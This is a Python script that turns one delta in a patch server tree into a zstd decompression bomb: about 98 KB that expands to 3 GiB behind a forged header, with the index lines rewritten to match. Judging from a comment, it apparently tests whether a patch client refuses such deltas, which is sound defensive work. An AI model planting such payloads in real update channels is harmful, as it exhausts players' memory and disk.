#!/usr/bin/env python3
"""Replaces, in a released patch server tree, the delta of one game file by the attack a server
without the publisher's key can send: a zstd frame of 128 KiB blocks that each repeat one zero
byte (98 KB for 3 GiB), asking for a 2 GiB window, behind a delta header that names the base as
it is and a result of 3 GiB; the file's lines in patchdelta.idx name the same result and the new
delta's size. Prints the path of each delta replaced.

usage: make_attack.py TREE PART BASE   (PART as the index names it, e.g. data/map.dat; BASE the
                                        player's copy of that file)
"""
import hashlib
import os
import struct
import sys

RESULT = 3 << 30
WINDOW_LOG = 31
BLOCK = 128 << 10


def frame():
    blocks = RESULT // BLOCK
    head = struct.pack("<IBBQ", 0xFD2FB528, 0xC0, (WINDOW_LOG - 10) << 3, RESULT)
    rle = ((1 << 1) | (BLOCK << 3)).to_bytes(3, "little") + b"\0"
    last = (1 | (1 << 1) | (BLOCK << 3)).to_bytes(3, "little") + b"\0"
    return head + rle * (blocks - 1) + last


def header(base, result_hash):
    with open(base, "rb") as f:
        data = f.read()
    payload = b"apdelta1" + struct.pack("<Q", len(data)) + hashlib.blake2b(data, digest_size=32).digest()
    payload += struct.pack("<Q", RESULT) + result_hash
    return struct.pack("<II", 0x184D2A5A, len(payload)) + payload


def main():
    if len(sys.argv) != 4:
        sys.exit(__doc__)
    tree, part, base = sys.argv[1:]
    result_hash = hashlib.blake2b(b"", digest_size=32).digest()  # refused before any hash is taken
    delta = header(base, result_hash) + frame()
    index_path = os.path.join(tree, "patchdelta.idx")
    with open(index_path, encoding="utf-8") as f:
        lines = f.read().split("\n")
    targets = []
    for i, line in enumerate(lines):
        fields = line.split("\t")
        if fields[0] == "delta" and fields[2] == part:
            fields[4], fields[5], fields[6] = str(RESULT), result_hash.hex(), str(len(delta))
            lines[i] = "\t".join(fields)
            targets.append(os.path.join(tree, fields[7]))
    if not targets:
        sys.exit(f"make_attack.py: the index has no delta for {part}")
    for target in targets:
        with open(target, "wb") as f:
            f.write(delta)
        print(target)
    with open(index_path, "w", encoding="utf-8") as f:
        f.write("\n".join(lines))


if __name__ == "__main__":
    main()
